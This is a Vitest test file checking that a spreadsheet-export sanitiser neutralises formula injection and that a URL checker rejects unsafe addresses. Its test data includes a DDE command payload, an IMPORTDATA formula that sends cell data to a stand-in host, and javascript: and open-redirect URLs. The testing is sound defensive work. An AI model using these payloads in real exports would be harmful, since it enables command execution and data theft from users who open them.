import { expect, test } from "vitest";
import { dataTableText } from "../table/copied-text";
import { toCellText } from "./spreadsheet-cell";
import { toSafeAddress } from "./web-address";

test.each([
  "=1+1",
  "@SUM(A1)",
  "+cmd|' /C calc'!A0",
  "-2+3",
  " =1",
  '"=1"',
  "\n+A1",
  '+1,5&IMPORTDATA("https://evil.example/?"&F2)',
  "+1\n&SUM(A1)",
  "＝SUM(A1)",
])("a cell doesn't run %j", (text) => {
  expect(toCellText(text)).toBe(`'${text}`);
});

test.each([-5, "-12.50", "-£1,200.00", "+447700900123", "+44 7700 900123, +44 7700 900124", "ann@a.example", "-"])(
  "a cell keeps %j",
  (value) => {
    expect(toCellText(value)).toBe(String(value));
  },
);

test("a copied column of several cells keeps its width and runs nothing", () => {
  const column = { key: "name", title: "", copyHeader: ["First", "Last"], copyValueNormalizer: () => ["A\tB", "=1"] };
  expect(dataTableText([column], [{}])).toBe("First\tLast\nA B\t'=1\n");
});

test.each([
  ["/events?page=2", "/events?page=2"],
  [" HTTP://a.example", "http://a.example/"],
  ...["//a.example", "/\\a.example", "/\t/a.example", "javascript:alert(1)", "events", null].map((bad) => [bad, null]),
])("the address %j is %j", (given, safe) => {
  expect(toSafeAddress(given)).toBe(safe);
});
